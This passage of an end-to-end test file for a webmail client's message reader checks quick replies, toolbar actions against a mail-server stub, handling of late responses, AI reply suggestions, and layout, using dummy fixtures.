      .map((m) => [m[1], b64(m[2])]);
    assert.deepEqual(parts, [['text/plain', 'Sounds good <see you>'], ['text/html', '<p>Sounds good &lt;see you&gt;</p>']]);
    // From the keyboard: Enter starts a line, Ctrl+Enter sends.
    await smtp.cmd('clear');
    await s.page.click('#quick-reply-text');
    await s.page.keyboard.type('First line');
    await s.page.keyboard.press('Enter');
    await s.page.keyboard.type('second line');
    assert.deepEqual(await smtp.cmd('messages'), []);
    await s.page.keyboard.press('Control+Enter');
    await s.page.locator('#quick-reply-status.success').waitFor();
    const [typed] = await smtp.cmd('messages');
    const typedText = /Content-Type: text\/plain;[^\r\n]*\r\nContent-Transfer-Encoding: base64\r\n\r\n([\w+/=\r\n]+?)\r\n\r\n/.exec(Buffer.from(typed.data_b64, 'base64').toString());
    assert.equal(b64(typedText[1]), 'First line\nsecond line');
    assert.equal(await s.page.inputValue('#quick-reply-text'), '');
    await s.close();
  });

  await t.test('a failed read shows the back end\'s sentence; a lost session locks and keeps the message', async () => {
    const s = await open();
    const locked = s.page.evaluate(() => new Promise((r) => window.addEventListener('pelago:session-ended', () => r(true), { once: true })));
    await s.page.evaluate((h) => window.webmailClient.openMessage(h), { ...header('Links'), uid: '999999' });
    assert.match(await s.page.textContent('#reader-iframe-container .mail-body-loading.error'),
      /^Message content unavailable from mail server \(UID 999999\)/);
    await s.page.locator('.pelago-toast').first().waitFor();
    await s.context.clearCookies();
    await s.page.evaluate((h) => window.webmailClient.openMessage(h), header('Links'));
    assert.equal(await locked, true);
    assert.equal(await s.page.textContent('#reader-subject'), 'Links');
    assert.match(await s.page.textContent('#reader-iframe-container'), /locked/);
    await s.close();
  });

  await t.test('toolbar actions reach the server: read, star, raw source, .eml, archive, spam, delete', async () => {
    const s = await open({ rules: { 'dialog.save': { answer: '/home/me/m.eml' } } });
    const flags = async (folder, subject) => {
      const uids = await dovecot.cmd('uids', { user, folder });
      for (const uid of uids) {
        const f = await dovecot.cmd('flags', { user, folder, uid });
        if (uid === Number(header(subject).uid)) return f;
      }
      return null;
    };
    const h = header('Second message');
    await openMessage(s.page, h);
    await frameOf(s.page).locator('pre').waitFor();
    for (let i = 0; i < 40 && !(await flags('INBOX', 'Second message')).includes('\\Seen'); i++) await settle(s.page);
    assert.ok((await flags('INBOX', 'Second message')).includes('\\Seen'));

    await s.page.click('#btn-reader-star');
    await s.page.locator('#btn-reader-star.busy').waitFor({ state: 'detached' });
    assert.equal(await s.page.locator('#btn-reader-star.active').count(), 1);
    assert.ok((await flags('INBOX', 'Second message')).includes('\\Flagged'));

    await s.page.evaluate(() => window.dispatchEvent(new CustomEvent('pelago:native-context-menu', { detail: { action: 'view-raw-source' } })));
    await s.page.waitForFunction(() => /Subject: Second message/.test(document.getElementById('raw-source-text').textContent));
    assert.equal(await s.page.locator('#raw-source-text *').count(), 0);
    await s.page.click('#btn-close-raw-source');

    // Printing happens in a throw-away frame of its own: the reader frame may not open dialogs.
    await s.page.evaluate(() => window.dispatchEvent(new CustomEvent('pelago:native-context-menu', { detail: { action: 'print' } })));
    assert.equal(await s.page.getAttribute('#reader-print-frame', 'sandbox'), 'allow-scripts allow-modals');
    await s.page.frameLocator('#reader-print-frame').locator('text=The second body.').waitFor({ state: 'attached' });
    assert.equal(await s.page.getAttribute('#reader-iframe-container iframe', 'sandbox'), 'allow-scripts');

    await s.page.click('#btn-reader-export-eml');
    await s.page.waitForFunction(() => window.__bridgeStub.calls.some((c) => c.op === 'fs.writeFile'));
    assert.equal((await s.bridge.calls('dialog.save'))[0].options.defaultPath, `message-${h.uid}.eml`);
    const [eml] = await s.bridge.calls('fs.writeFile');
    assert.equal(new URL(eml.url).searchParams.get('action'), 'export_eml', 'the shell fetches it, the page holds none of it');
    const written = Buffer.from(eml.data.all).toString();
    assert.match(written, /^[\s\S]*\r?\nSubject: Second message\r?\n/);

    await s.page.click('#btn-reader-archive');
    await s.page.locator('#mail-reader-placeholder').waitFor({ state: 'visible' });
    assert.equal(await dovecot.cmd('count', { user, folder: 'Archive' }), 1);

    await openMessage(s.page, header('Plain one'));
    await s.page.click('#btn-reader-spam');
    await s.page.locator('#mail-reader-placeholder').waitFor({ state: 'visible' });
    assert.equal(await dovecot.cmd('count', { user, folder: 'Junk' }), 1);

    const before = await dovecot.cmd('count', { user, folder: 'INBOX' });
    await openMessage(s.page, header('Hostile'));
    await s.page.click('#btn-reader-delete');
    await s.page.click('#pdialog-btn-cancel');
    await s.page.locator('#pdialog-btn-cancel').waitFor({ state: 'hidden' });
    assert.equal(await dovecot.cmd('count', { user, folder: 'INBOX' }), before);
    await s.page.click('#btn-reader-delete');
    await s.page.click('#pdialog-btn-confirm');
    await s.page.locator('#mail-reader-placeholder').waitFor({ state: 'visible' });
    assert.equal(await dovecot.cmd('count', { user, folder: 'INBOX' }), before - 1);
    assert.deepEqual(s.pageErrors, []);
    await s.close();
  });

  await t.test('a late answer for a message the user left is dropped', async () => {
    fs.writeFileSync(path.join(server.dataDir, 'models.json'), JSON.stringify({ models: [MODEL] }));
    await server.ok(server.post('mail.php', { action: 'save_setting' }, { key: 'gemini_api_key', value: 'AIzaSyReaderKey0123456789' }));
    await stub.cmd('on', { method: 'POST', path: `/v1beta/models/${MODEL}:generateContent`, status: 200, body: JSON.stringify({
      candidates: [{ content: { parts: [{ text: JSON.stringify({ tone_summary: 'Friendly.', suggested_reply: 'Thanks, Ada!', reasoning: 'Short.' }) }] } }],
    }) });
    const s = await open();
    const a = header('Links');
    const b = header('Team plans');
    // A body held back until the next message is open.
    let releaseBody;
    const held = new Promise((r) => { releaseBody = r; });
    await s.page.route((u) => u.searchParams.get('action') === 'get_body' && u.searchParams.get('uid') === String(a.uid), safeRoute(async (route) => {
      await held;
      await route.continue();
    }));
    const slowBody = s.page.waitForResponse((r) => r.url().includes('action=get_body') && r.url().includes(`uid=${a.uid}&`));
    await s.page.evaluate((x) => { window.webmailClient.openMessage(x); }, a);
    await openMessage(s.page, b);
    await frameOf(s.page).locator('pre').waitFor();
    releaseBody();
    await slowBody;
    await settle(s.page);
    assert.equal(await s.page.textContent('#reader-subject'), 'Team plans');
    assert.match(await frameText(s.page), /Plans for the week/);

    // A suggestion asked for one message and answered after the user opened another.
    await s.page.locator('#btn-reader-suggest-reply').waitFor({ state: 'visible' });
    let releaseAi;
    const heldAi = new Promise((r) => { releaseAi = r; });
    await s.page.route((u) => u.searchParams.get('action') === 'suggest_reply', safeRoute(async (route) => {
      await heldAi;
      await route.continue();
    }));
    const slowAi = s.page.waitForResponse((r) => r.url().includes('action=suggest_reply'));
    await s.page.click('#btn-reader-suggest-reply');
    await openMessage(s.page, header('Files'));
    releaseAi();
    assert.equal((await (await slowAi).json()).data.suggested_reply, 'Thanks, Ada!');
    await settle(s.page);
    assert.equal(await s.page.locator('#reader-ai-panel').isVisible(), false);
    // Asked and answered on the open message, it shows.
    await s.page.click('#btn-reader-suggest-reply');
    await s.page.locator('#reader-ai-panel .reader-ai-reply').waitFor();
    assert.equal(await s.page.textContent('#reader-ai-panel .reader-ai-reply'), 'Thanks, Ada!');
    assert.equal(await s.page.textContent('#reader-ai-panel .reader-ai-tone'), 'Friendly.');
    await s.close();
  });

  await t.test('a long subject is shown whole in the reader, wide and narrow', async () => {
    for (const width of [1200, 800]) {
      const s = await open({ viewport: { width, height: 800 } });
      await openMessage(s.page, header('Einladung zum Grillfest am Samstag um 17 Uhr im Garten hinter dem Gemeindehaus'));
      const box = await s.page.evaluate(() => {
        const h = document.getElementById('reader-subject');
        return { text: h.textContent, cutAcross: h.scrollWidth > h.clientWidth, cutBelow: h.scrollHeight > h.clientHeight };
      });
      assert.deepEqual(box, { text: 'Einladung zum Grillfest am Samstag um 17 Uhr im Garten hinter dem Gemeindehaus', cutAcross: false, cutBelow: false }, `${width} px`);
      await s.close();
    }
  });

  await t.test('screenshots in both themes at 1200 and 800 px', async () => {
    for (const theme of ['light', 'dark']) {
      for (const width of [1200, 800]) {
        const s = await open({ theme, viewport: { width, height: 800 } });
        await openMessage(s.page, header('Files'));
        await s.page.locator('#reader-attachments-row').waitFor({ state: 'visible' });
        await screenshot(s.page, `reader-${theme}-${width}`);
        assert.deepEqual(s.pageErrors, []);
        await s.close();
      }
    }
  });
});
